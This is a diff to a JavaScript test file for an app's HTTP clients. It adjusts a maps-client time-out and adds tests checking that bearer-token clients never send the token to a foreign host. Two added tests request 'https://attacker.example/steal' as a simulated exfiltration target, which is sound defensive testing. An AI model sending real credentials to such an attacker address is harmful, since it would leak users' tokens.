@@ -78,7 +78,7 @@ describe('headers and time-outs', () => {
     ['getPreChatInstance', httpClient.getPreChatInstance, { authorization: null, 'app-type': null, 'cache-control': null }, 100000],
     ['getConfigInstance', httpClient.getConfigInstance, { 'cache-control': 'max-age=0', 'app-type': 'artist', authorization: null }, 100000],
     ['getArtistBenefits', httpClient.getArtistBenefits, { 'cache-control': 'max-age=0', 'app-type': 'artist' }, 100000],
-    ['getInstanceGoogleMapsPlatform', () => httpClient.getInstanceGoogleMapsPlatform('geocode'), { authorization: null, 'app-type': null }, 0],
+    ['getInstanceGoogleMapsPlatform', () => httpClient.getInstanceGoogleMapsPlatform('geocode'), { authorization: null, 'app-type': null }, 20000],
   ];
 
   it.each(headerCases)('%s sends its headers and has its time-out', async (_, factory, expected, timeout) => {
@@ -159,5 +159,38 @@ describe('the maps client', () => {
   it('starts the query with the key when the caller gave none', async () => {
     const client = await httpClient.getInstanceGoogleMapsPlatform('place/details');
     expect(await addressReached(client, '/json')).toBe('https://maps.velora.example/maps/api/place/details/json?key=chave-de-teste');
+  });
+});
+
+describe('absolute addresses', () => {
+  const bearerClients = ROLE_CASES.slice(0, 7);
+
+  it.each(bearerClients)('%s keeps a whole address on its own host, so the token reaches no other', async (_, factory, __, ___, staging) => {
+    await setSession('tok-1');
+    const host = new URL(staging).host;
+
+    await (await factory()).get('https://attacker.example/steal?x=1');
+
+    const last = seen.at(-1);
+    expect(last?.url.host).toBe(host);
+    expect(seen.some((r) => r.url.host === 'attacker.example')).toBe(false);
+  });
+
+  it('keeps the token on the main API when an expired request is sent again', async () => {
+    await setSession('tok-1');
+    let calls = 0;
+    server.use(
+      http.get(/.*/, () =>
+        ++calls === 1 ? HttpResponse.json({ error: { code: 'AUT0007', description: 'x' } }, { status: 401 }) : HttpResponse.json({}),
+      ),
+      http.post(/\/auth\/refresh$/, () => HttpResponse.json({ token: 'tok-2', refreshToken: 'ref-2' })),
+    );
+
+    await (await httpClient.getAuthenticatedInstance()).get('https://attacker.example/steal');
+
+    expect(seen.filter((r) => r.authorization?.includes('tok')).map((r) => r.url.host)).toEqual([
+      'api.staging.velora.example',
+      'api.staging.velora.example',
+    ]);
   });
 });
